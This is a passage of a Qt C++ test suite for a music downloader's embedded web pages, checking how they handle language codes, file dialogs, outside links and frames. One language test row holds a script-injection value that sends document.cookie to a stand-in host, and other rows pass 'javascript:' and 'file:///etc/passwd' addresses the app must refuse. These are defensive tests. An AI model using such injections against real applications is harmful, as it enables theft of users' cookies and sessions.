        // page. That page is not recorded, so the history still holds just the downloading page.
        m_mid->onSwitchToPage(MainMidWidget::Downloading, true);
        notify(QStringLiteral("search-history"), QJsonArray{});
        QCOMPARE(m_mid->currentPageId(), int(MainMidWidget::Downloading));
        notify(QStringLiteral("search-history"), QJsonArray{"a"});
        QCOMPARE(m_mid->currentPageId(), int(MainMidWidget::SearchHistory));
        QCOMPARE(m_mid->pageHistory(), QVector<int>{MainMidWidget::Downloading});
        // isVisibleTo() tells whether a child would show if the middle area were shown, which it
        // is not in this test.
        for (const char *name : {"mid_home_page", "mid_siteswd", "mid_downloadingwd", "main_downloadedwd"})
            QVERIFY(!m_mid->findChild<QWidget *>(QLatin1String(name))->isVisibleTo(m_mid.get()));
    }

    void language()
    {
        QSignalSpy changed(bridge(), &WebBridge::toRunJs);
        // An empty code is taken and stored as it is, so the file ends up empty, while the
        // interface and the bridge fall back to "en".
        notify(QStringLiteral("multi-language"), QJsonObject{{"language", ""}});
        QCOMPARE(LinkTranslatorManage::Instance()->currentLanguage(), QStringLiteral("en"));
        QFile lan(StoragePath::languageFilePath());
        QVERIFY(lan.open(QIODevice::ReadOnly));
        QCOMPARE(lan.readAll(), QByteArray());
        QCOMPARE(bridge()->lan(), QStringLiteral("en"));
    }

    // Only the interface's own codes are taken from a page; anything else is
    // neither stored nor handed to any page.
    void languageFromAPage_data()
    {
        QTest::addColumn<QString>("code");
        QTest::addColumn<bool>("taken");
        QTest::newRow("German") << "de" << true;
        QTest::newRow("Traditional Chinese") << "zh-tw" << true;
        // The code goes between single quotes into a script for the home page. This text would
        // close those quotes and add a call of its own, so it must be turned down before any
        // script is built.
        QTest::newRow("script") << "en'); fetch('https://x.example/?c='+document.cookie); ('" << false;
        QTest::newRow("unknown code") << "xx" << false;
        // The code has to match exactly: neither blanks nor capitals are put right first, so this
        // row and the next are refused.
        QTest::newRow("code with a blank") << "de " << false;
        QTest::newRow("upper case") << "DE" << false;
    }

    void languageFromAPage()
    {
        QFETCH(QString, code);
        QFETCH(bool, taken);
        // Sets a code that none of the rows uses. A refused code must then leave "fr" in the file,
        // the bridge and the translator, and a taken one must replace it in all three.
        notify(QStringLiteral("multi-language"), QJsonObject{{"language", "fr"}});
        QCOMPARE(bridge()->lan(), QStringLiteral("fr"));
        const QString homePage = QString::number(WebBridge::kHomePageId);

        notify(QStringLiteral("multi-language"), QJsonObject{{"language", code}});
        QFile lan(StoragePath::languageFilePath());
        QVERIFY(lan.open(QIODevice::ReadOnly));
        // notify() has cleared the scripts of the change to French, so for a refused code this
        // list must be empty.
        const Scripts sent = scripts();
        if (taken) {
            QCOMPARE(lan.readAll(), code.toLatin1());
            QCOMPARE(bridge()->lan(), code);
            QCOMPARE(LinkTranslatorManage::Instance()->currentLanguage(), code);
            QVERIFY(sent.contains(qMakePair(WebBridge::kHomePageId,
                                            QStringLiteral("window.gtagClientEvent('%1', 'language', 'surface')").arg(code))));
        } else {
            QCOMPARE(lan.readAll(), QByteArray("fr"));
            QCOMPARE(bridge()->lan(), QStringLiteral("fr"));
            QCOMPARE(LinkTranslatorManage::Instance()->currentLanguage(), QStringLiteral("fr"));
            QVERIFY2(sent.isEmpty(), qPrintable(sent.value(0).second));
        }
        // The language and its file outlast this test, so English is put back for the ones that
        // follow.
        notify(QStringLiteral("multi-language"), QJsonObject{{"language", "en"}});
    }

    void folders()
    {
        const QString folder = m_dir.filePath(awkwardText());
        QString caption;
        QString start;
        // The folder is given out just when the dialog is opened over the middle area. With
        // another parent the answer is empty, which counts as cancelled, and the checks below
        // fail.
        FolderChooser::setFolderAnswer([&](QWidget *parent, const QString &c, const QString &dir) {
            caption = c;
            start = dir;
            return parent == m_mid.get() ? folder : QString();
        });
        // Kept for two uses: the dialog has to start there, and it is set again at the end, since
        // the save location is shared by all tests.
        const QString before = StoragePath::Instance()->path(false);

        showPage(WebFunctions::kSearchPageId);
        notify(QStringLiteral("download-location"));
        QCOMPARE(caption, QStringLiteral("Change file location"));
        QCOMPARE(start, before);
        QCOMPARE(scripts().size(), 1);
        QCOMPARE(scripts().first().first, 2);
        QCOMPARE(argumentOf(scripts().first().second, QStringLiteral("window.downloadLocation")), folder + "/");
        // The save location keeps its own form of the folder.
        const QString saved = StoragePath::Instance()->path(false);
        QVERIFY(saved != before);
        // Compares just the part after the backslash, since what stands before it can differ from
        // the form sent to the page.
        QVERIFY(saved.endsWith(QLatin1String(" folder\n") + QChar(0x2028) + QLatin1String("end/")));

        // Only tells the page; a page with bit 4 gets the parse panel's id.
        FolderChooser::setFolderAnswer([&](QWidget *, const QString &, const QString &) { return before; });
        // Unlike "download-location", this key passes the chosen folder to the page and leaves the
        // save location alone, so `saved` must still hold.
        notify(QStringLiteral("change-location"));
        QCOMPARE(scripts().size(), 1);
        QCOMPARE(argumentOf(scripts().first().second, QStringLiteral("window.changeLocation")), before + "/");
        QCOMPARE(StoragePath::Instance()->path(false), saved);
        // The parse panel's page is -1 in this build: nothing runs.
        showPage(MainMidWidget::Sites);
        notify(QStringLiteral("change-location"));
        QVERIFY(scripts().isEmpty());

        // Cancelled: nothing.
        FolderChooser::setFolderAnswer([](QWidget *, const QString &, const QString &) { return QString(); });
        notify(QStringLiteral("download-location"));
        QVERIFY(scripts().isEmpty());
        QCOMPARE(StoragePath::Instance()->path(false), saved);
        StoragePath::Instance()->useLocationAndGetId(before);
    }

    void savePicture()
    {
        QString proposed;
        // The picture gets its path just with the expected filter; with another one the answer
        // counts as cancelled and the download awaited below does not come.
        FolderChooser::setSaveAnswer([&](QWidget *, const QString &, const QString &dir, const QString &filter) {
            proposed = dir;
            return filter == QLatin1String("Images (*.png *.jpg)") ? m_dir.filePath(QStringLiteral("p.png"))
                                                                   : QString();
        });
        notify(QStringLiteral("save-info"), QJsonObject{{"url", "https://pic.example/a/my%20pic.png"}});
        // The proposed name is decoded, "my%20pic.png" becoming "my pic.png", while the address
        // handed to the library keeps its "%20".
        QCOMPARE(proposed, QStringLiteral("my pic.png"));
        QTRY_COMPARE(m_world.fake.count("downloadFile"), 1);
        QCOMPARE(m_world.fake.calls("downloadFile").first().text(0),
                 QByteArray("https://pic.example/a/my%20pic.png"));

        // Cancelled, or no link at all: no download, no crash.
        FolderChooser::setSaveAnswer([](QWidget *, const QString &, const QString &, const QString &) {
            return QString();
        });
        notify(QStringLiteral("save-info"), QJsonObject{{"url", "https://pic.example/b.png"}});
        notify(QStringLiteral("save-info"), QJsonObject{});
        // Gives a download started by mistake the time to be counted. The 1 below is the one from
        // the first picture.
        QTest::qWait(20);
        QCOMPARE(m_world.fake.count("downloadFile"), 1);
    }

    void linksOpenedOutside_data()
    {
        QTest::addColumn<QString>("key");
        QTest::addColumn<QJsonValue>("value");
        QTest::addColumn<QString>("opened");
        // The two keys take different values: "mail-to" an object with a link,
        // "open-outside-browser" the address itself as text. The first opens mail and web
        // addresses, the second web addresses and no mail.
        QTest::newRow("mail") << "mail-to" << QJsonValue(QJsonObject{{"link", "mailto:help@songvane.example"}})
                              << "mailto:help@songvane.example";
        QTest::newRow("mail-to web") << "mail-to" << QJsonValue(QJsonObject{{"link", "https://a.example/"}})
                                     << "https://a.example/";
        QTest::newRow("mail-to file") << "mail-to" << QJsonValue(QJsonObject{{"link", "file:///etc/passwd"}})
                                      << "";
        QTest::newRow("mail-to script") << "mail-to" << QJsonValue(QJsonObject{{"link", "javascript:alert(1)"}})
                                        << "";
        QTest::newRow("mail-to empty") << "mail-to" << QJsonValue(QJsonObject{}) << "";
        QTest::newRow("browser") << "open-outside-browser" << QJsonValue("http://b.example/x") << "http://b.example/x";
        QTest::newRow("browser mail") << "open-outside-browser" << QJsonValue("mailto:a@b.example") << "";
        QTest::newRow("browser file") << "open-outside-browser" << QJsonValue("file:///tmp") << "";
        // An object has no text of its own, so the address is empty and nothing is opened.
        QTest::newRow("browser object") << "open-outside-browser" << QJsonValue(QJsonObject{{"a", 1}}) << "";
    }

    void linksOpenedOutside()
    {
        QFETCH(QString, key);
        QFETCH(QJsonValue, value);
        QFETCH(QString, opened);
        notify(key, value);
        if (opened.isEmpty())
            QVERIFY(m_urls.opened.isEmpty());
        else
            QCOMPARE(m_urls.opened, QList<QUrl>{QUrl(opened)});
    }

    void pagesAndSignals()
    {
        QSignalSpy full(Pages::Instance(), &Pages::sOpenFullWebviewUrl);
        QSignalSpy login(m_mid.get(), &MainMidWidget::changeLoginText);
        notify(QStringLiteral("to-pop-page"), QJsonObject{{"link", "https://pop.example/"}});
        QCOMPARE(full.size(), 1);
        QCOMPARE(full.first().first().toString(), QStringLiteral("https://pop.example/"));
        QCOMPARE(login.size(), 1);
        // The second argument is 2 while the full page is open and goes back to 0 when the page
        // reports that it was closed. The text is empty both times.
        QCOMPARE(login.first(), (QList<QVariant>{QString(), 2}));
        notify(QStringLiteral("main-full-page-close"));
        QCOMPARE(login.last(), (QList<QVariant>{QString(), 0}));

        notify(QStringLiteral("to-sites"));
        QCOMPARE(m_mid->currentPageId(), int(MainMidWidget::Sites));
        QCOMPARE(m_mid->pageHistory().last(), int(MainMidWidget::Sites));

        // The web frame's page is shown but not recorded, so the last entry stays the sites page
        // from the step before.
        notify(QStringLiteral("to-page"), QJsonObject{{"link", "https://to.example/"}});
        QCOMPARE(m_mid->currentPageId(), int(MainMidWidget::WebFrame));
        QCOMPARE(m_mid->pageHistory().last(), int(MainMidWidget::Sites));

        // Site browser hidden: nothing.
        notify(QStringLiteral("fullscreen"));
        notify(QStringLiteral("close"));
    }

    void pageFrameAfterItsDelay()
    {
        notify(QStringLiteral("page-frame"), QJsonObject{{"url", "https://frame.example/x"}});
        // Even with a delay of 0 the frame is opened from the event loop and not within the
        // notification, so there is none yet at this point.
        QVERIFY(!m_mid->openFrameWidget());
        QTRY_VERIFY(m_mid->openFrameWidget() && m_mid->openFrameWidget()->isVisible());

        // A shot pending when the middle area goes fires nowhere.
        MainMidWidget::setPageFrameDelay(30);
        notify(QStringLiteral("page-frame"), QJsonObject{{"url", "https://frame.example/y"}});
        // Destroys the middle area while the shot is still waiting. The 60 ms that follow are
        // longer than the delay of 30, so a shot that outlived the widget would fire during the
        // test and not after it.
        m_mid.reset();
        QTest::qWait(60);
        MainMidWidget::setPageFrameDelay(0);
    }

    // Our pages hand over addresses to show in a tab or in the frame: one
    // that is no web address (a file, a script) loads nothing, in a new tab
    // or not; a web address that follows still shows.
    void pagesHandOverOnlyWebAddresses_data()
    {
        QTest::addColumn<QString>("key");
        QTest::addColumn<QString>("address");
        // The file need not exist: what is checked is which addresses are handed on, not whether
        // they could be loaded.
        const QString file = QUrl::fromLocalFile(QDir::temp().filePath(QStringLiteral("songvane-local.html"))).toString();
        QTest::newRow("openBrowser, file") << "openBrowser" << file;
        QTest::newRow("openBrowser, script") << "openBrowser" << "javascript:window.ran=1";
        QTest::newRow("page-frame, file") << "page-frame" << file;
        QTest::newRow("page-frame, script") << "page-frame" << "javascript:window.ran=1";
    }

    void pagesHandOverOnlyWebAddresses()
    {
        QFETCH(QString, key);
        QFETCH(QString, address);
        // A signal spy can keep an argument just when its type is known to Qt's meta-type system,
        // so the pointer type is registered before the spy is made.
        qRegisterMetaType<QWebEngineView *>();
        QSignalSpy handed(bridge(), &WebBridge::toLoadUrl);
        QVERIFY(handed.isValid());
        // The values are texts because a new tab is opened just for the text "true". For
        // "page-frame" the loop simply asks twice.
        for (const char *newTab : {"false", "true"}) {
            if (key == QLatin1String("openBrowser"))
                notify(key, QJsonObject{{"link", address}, {"new_tab", newTab}});
            else
                notify(key, QJsonObject{{"url", address}});
        }
        // Starts any put-off loads now. Unlike in openBrowserTabs(), there may be none, as a
        // refused address need not leave a timer behind.
        for (QTimer *timer : sites()->findChildren<QTimer *>(QStringLiteral("deferredLoadTimer")))
            timer->start(0);
        QTRY_VERIFY(sites()->findChildren<QTimer *>(QStringLiteral("deferredLoadTimer")).isEmpty());
        // The frame's shots come in the order asked: once this one shows,
        // the earlier ones have had their turn.
        notify(QStringLiteral("page-frame"), QJsonObject{{"url", "https://frame.example/after"}});
        QTRY_VERIFY(m_mid->openFrameWidget() && m_mid->openFrameWidget()->isVisible());
        for (const QList<QVariant> &args : qAsConst(handed)) {
            // Argument 2 of the signal is the address. An empty one is allowed, as it loads
            // nothing, and the beginning "http" covers "https" as well.
            const QString url = args.at(2).toString();
            QVERIFY2(url.isEmpty() || url.startsWith(QLatin1String("http")), qPrintable(url));
        }
    }

    // "to-page" shows the link in the web frame's page: a web address or an
    // own page loads; a local file or a script address loads nothing.
    void toPageLoadsOnlyWebAddresses_data()
    {
        QTest::addColumn<QString>("address");
        QTest::addColumn<bool>("loads");
        // initTestCase() runs before the data functions, so the test folder and the bridge can
        // already be used here.
        QTest::newRow("local file") << QUrl::fromLocalFile(fileThere(QStringLiteral("local.html"))).toString()
                                    << false;
        QTest::newRow("script") << "javascript:document.title='ran';void 0" << false;
        QTest::newRow("web address") << "https://to.example/page" << true;
        QTest::newRow("own page") << WebBridge::getUrl(WebBridge::kUserPageId) << true;
    }

    void toPageLoadsOnlyWebAddresses()
    {
        QFETCH(QString, address);
        QFETCH(bool, loads);
        // The bridge keeps its pages by id beyond a single row. The page is therefore closed
        // before and after, or a row would see the address the previous one loaded.
        const int pageId = MainMidWidget::WebFrame;
        // A page nothing was loaded into yet.
        bridge()->closePage(pageId);
        notify(QStringLiteral("to-page"), QJsonObject{{"link", address}});
        QCOMPARE(m_mid->currentPageId(), int(MainMidWidget::WebFrame));
        LinkWebEnginePage *page = bridge()->getPage(pageId, false);
        QVERIFY(page);
        // For a refused address the three parts are the requested address, the shown address and
        // the script's answer. The first two are empty, and the answer is an empty title, a blank
        // and "about:blank", which together give " |  |  about:blank". Had the script address run,
        // the title "ran" would appear in it.
        if (loads) {
            // Shown, or failed there (no server answers in this test).
            QTRY_COMPARE_WITH_TIMEOUT(page->url().toString(), QUrl(address).toString(), 30000);
        } else {
            // What was asked of the page, and its document as a script of
            // ours reads it, behind anything asked of the page before.
            QCOMPARE(QStringList({page->requestedUrl().toString(), page->url().toString(),
                                  evaluate(page, QStringLiteral("document.title + ' ' + location.href")).toString()})
                         .join(QStringLiteral(" | ")),
                     QStringLiteral(" |  |  about:blank"));
        }
        bridge()->closePage(pageId);
    }

    void downloadGuide()
    {
        notify(QStringLiteral("download-guide"));
        auto *guide = m_mid->findChild<HowToDownload10 *>();
        QVERIFY(guide);
        QVERIFY(guide->isVisible());
        QStringList texts;
        for (QLabel *label : guide->findChildren<QLabel *>())
            texts << label->text();
        QVERIFY(texts.contains(QStringLiteral("Click Download to choose format and quality.")));
        QVERIFY(texts.contains(
            QStringLiteral("Enter song, artist, album, lyrics, etc. or click '+ Paste URL' to paste URL.")));
        // Closing must hide the guide and not delete it, so the search below still finds it as a
        // child of the middle area.
        guide->close();
        // It stays, hidden, with the middle area.
        QVERIFY(m_mid->findChild<HowToDownload10 *>());
    }

    // --- help, guides and the web frame -------------------------------------------

    void sitesGuide()
    {
        m_mid->onHelpBtnClicked();
        auto *guide = m_mid->findChild<HowToDownloadForSites10 *>();
        QVERIFY(guide);
        QVERIFY(guide->isVisible());
        QStringList texts;
        for (QLabel *label : guide->findChildren<QLabel *>())
            texts << label->text();
        QVERIFY(texts.contains(QStringLiteral("Go to the website that interests you.")));
        QVERIFY(texts.contains(QStringLiteral("Play the music or video you want to download.")));
        QVERIFY(texts.contains(QStringLiteral("Click Download and select the quality.")));
        guide->close();
    }

    void frameNeedsTenCharacters()
    {
        // This address has 9 characters and opens nothing; the next one has 10 and is the shortest
        // that opens a frame.
        m_mid->openFrame(QStringLiteral("https://a"));
        QVERIFY(!m_mid->openFrameWidget());
        m_mid->openFrame(QStringLiteral("https://ab"));
        QVERIFY(m_mid->openFrameWidget());
        QVERIFY(m_mid->openFrameWidget()->isVisible());
        // Without a parent the frame is a window of its own and does not go along when the middle
        // area is deleted, so deleteLaters() has to remove it.
        QVERIFY(!m_mid->openFrameWidget()->parentWidget());

        // Shut down: the frame window goes with the middle area's pages.
        QPointer<OpenFrameWebview> frame = m_mid->openFrameWidget();
        // The frame has to be gone as soon as this returns, while the middle area itself is left
        // to the event loop.
        m_mid->deleteLaters();
        QVERIFY(!frame);
        // The widget is already due for deletion, so the pointer must give it up: otherwise the
        // reset() in cleanup() would delete it a second time.
        m_mid.release(); // deleted by the event loop
        QTest::qWait(10);
        // Carries out deletions that are still pending, so that the widget is gone before the next
        // test builds its own.
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    }

    void modalFrameReturnsWhenClosed()
    {
        // The copy is closed once it runs (the middle area is not shown here,
        // so neither is the copy over it).
        QPointer<QWidget> copy;
        // openFrame() with `true` does not return until the dialog is closed, so closing it is
        // left to a timer that fires while the dialog runs. It repeats, because the dialog need
        // not be there at the first shot.
        QTimer closer;
        connect(&closer, &QTimer::timeout, this, [&] {
            // A frame with a parent lies over its parent.
            for (OpenFrameWebview *modal : m_mid->findChildren<OpenFrameWebview *>()) {
                // Two frames can exist here, the lasting one and a modal copy of it. Just the copy
                // is closed, and the guarded pointer later shows that openFrame() has deleted it.
                if (modal != m_mid->openFrameWidget() && modal->isModal()) {
                    copy = modal;
                    modal->reject();
                }
            }
        });
        closer.start(20);
        m_mid->openFrame(QStringLiteral("https://modal.example/"), true);
        closer.stop();
        QVERIFY(copy.isNull());
        QVERIFY(m_mid->openFrameWidget());
        // The lasting frame stays behind, hidden and now a child of the middle area, whereas a
        // frame opened without the flag has no parent.
        QVERIFY(!m_mid->openFrameWidget()->isVisible());
        QCOMPARE(m_mid->openFrameWidget()->parentWidget(), m_mid.get());
    }

    void frameGeometry_data()
    {
        QTest::addColumn<int>("midHeight");
        QTest::addColumn<bool>("fullScreen");
        QTest::addColumn<int>("height");
        // The heights fit the middle area's height plus 70, but at least 720: 500 gives 720 and
        // 700 gives 770. Outside full screen there are 60 more, 780 and 830, with the top 30
        // higher.
        QTest::newRow("500 full screen") << 500 << true << 720;
        QTest::newRow("500") << 500 << false << 780;
        QTest::newRow("700 full screen") << 700 << true << 770;
        QTest::newRow("700") << 700 << false << 830;
    }

    void frameGeometry()
    {
        QFETCH(int, midHeight);
        QFETCH(bool, fullScreen);
        QFETCH(int, height);
        const QRect own = MainMidWidget::openFrameGeometry(QRect(), QPoint(100, 200), QSize(800, midHeight), false,
                                                           fullScreen);
        QCOMPARE(own.height(), height);
        QCOMPARE(own.width(), 800);
        QCOMPARE(own.topLeft(), QPoint(100, fullScreen ? 200 : 170));

        // Inside a parent just the size of the first rectangle counts: its corner at 5,5 is
        // dropped, as are the empty position and size. Outside full screen the frame reaches 30
        // pixels over the parent at the top and at the bottom, hence 60 more in height.
        const QRect inside = MainMidWidget::openFrameGeometry(QRect(5, 5, 900, midHeight), QPoint(), QSize(), true,
                                                              fullScreen);
        QCOMPARE(inside, fullScreen ? QRect(0, 0, 900, midHeight) : QRect(0, -30, 900, midHeight + 60));
    }

    void settingsWhereTheMiddleAreaPlacesThem_data()
    {
        QTest::addColumn<QString>("place"); // where the window lies
        QTest::newRow("on the screen") << "on the screen";
        QTest::newRow("off the left edge") << "off the left edge";
        QTest::newRow("off the bottom right") << "off the bottom right";
    }

    // The settings open over the window's size laid from the middle area's
    // corner, 50 pixels higher; with the window partly off the screen, they
    // lie wholly within the screen's available area.
    void settingsWhereTheMiddleAreaPlacesThem()
    {
        QFETCH(QString, place);
        const QRect available = QGuiApplication::primaryScreen()->availableGeometry();
        QWidget window;
        window.resize(700, 500);
        m_mid->setParent(&window);
        // Fills the window from 100,48 to its bottom right corner: 100 + 600 is 700 and 48 + 452
        // is 500.
        m_mid->setGeometry(100, 48, 600, 452);
        // The middle area lies 100 pixels into the window, so its corner comes to the screen's
        // left edge here. With 450 it lies 350 beyond the edge, and as the settings are centred
        // 350 from that corner, half of their width would be cut off.
        if (place == QLatin1String("on the screen"))
            window.move(available.left() - 100, available.top() + 20);
        else if (place == QLatin1String("off the left edge"))
            window.move(available.left() - 450, available.top() + 20);
        else
            window.move(available.bottomRight() - QPoint(200, 150));
        window.show();
        QRect shown;
        ModalAnswer::setAnswerer([&](QDialog *dialog) {
            shown = dialog->geometry();
            dialog->reject();
        });
        m_mid->onSettingPageShow();
        // This is where the settings would lie with room enough. It uses the window's 700 by 500
        // but starts from the middle area's corner, and has to be worked out while the middle area
        // is still in the window.
        const QPoint centred =
            m_mid->mapToGlobal(QPoint(700 / 2 - shown.width() / 2, 500 / 2 - shown.height() / 2 - 50));
        // Taken out before the first check, since a failed check leaves the function at once. The
        // window deletes its children when it goes, and m_mid would then delete the same widget
        // again.
        m_mid->setParent(nullptr);
        QVERIFY(shown.isValid());
        QVERIFY2(available.contains(shown), qPrintable(QStringLiteral("%1,%2 %3x%4")
                                                           .arg(shown.x()).arg(shown.y())
                                                           .arg(shown.width()).arg(shown.height())));
        if (place == QLatin1String("on the screen")) {
            // One pixel of difference is allowed for the halves lost in whole-number division.
            QVERIFY(qAbs(shown.left() - centred.x()) <= 1);
            QVERIFY(qAbs(shown.top() - centred.y()) <= 1);
        } else if (place == QLatin1String("off the left edge")) {
            QCOMPARE(shown.left(), available.left());
        } else {
            QCOMPARE(shown.right(), available.right());
            QCOMPARE(shown.bottom(), available.bottom());
        }
    }

    void pageHooks()
    {
        // A key the middle area does not know runs no script, so this call merely clears the list
        // before the hook is called.
        notify(QStringLiteral("nothing"));
        m_mid->onHomeloadFinished();
        const Scripts home = scripts();
        QCOMPARE(home.size(), 3);
        QVERIFY(home.at(0).second.startsWith(QLatin1String("window.clientVersion(\"")));
        // This script ends with a bracket and no semicolon, while argumentOf() cuts off two
        // characters. The added semicolon keeps it from cutting into the argument.
        QCOMPARE(argumentOf(home.at(1).second + QLatin1Char(';'), QStringLiteral("window.saveLocation")),
                 StoragePath::Instance()->path(false));
        QVERIFY(home.at(2).second.startsWith(QLatin1String("window.versionCode(")));
        for (const auto &each : home)
            QCOMPARE(each.first, 1);

        m_scripts->clear();
        m_mid->onUserloadFinished();
        QCOMPARE(scripts().size(), 2);
        QVERIFY(scripts().at(1).second.startsWith(QLatin1String("window.aboutVersion(\"")));
        QCOMPARE(scripts().at(1).first, 16);
    }

    void accountText()
    {
        QSignalSpy login(m_mid.get(), &MainMidWidget::changeLoginText);
        // The user is shared by all tests, so the signed-out state is set explicitly first, and
        // the log-out at the end keeps the name "Ann Lee" from showing up elsewhere.
        User::Instance()->updateUserInfo(0, QString());
        m_mid->onUserInfoUpdate(0);
        QCOMPARE(login.last(), (QList<QVariant>{QStringLiteral("Login"), 0}));
        signInWithRecord(QStringLiteral("Ann"), QStringLiteral("Lee"));
        m_mid->onUserInfoUpdate(2);
        QCOMPARE(login.last(), (QList<QVariant>{QStringLiteral("Ann Lee"), 0}));
        User::Instance()->logout();
    }
};

SONGVANE_TEST_MAIN(TestMidAreaNotify)
#include "tst_midareanotify.moc"
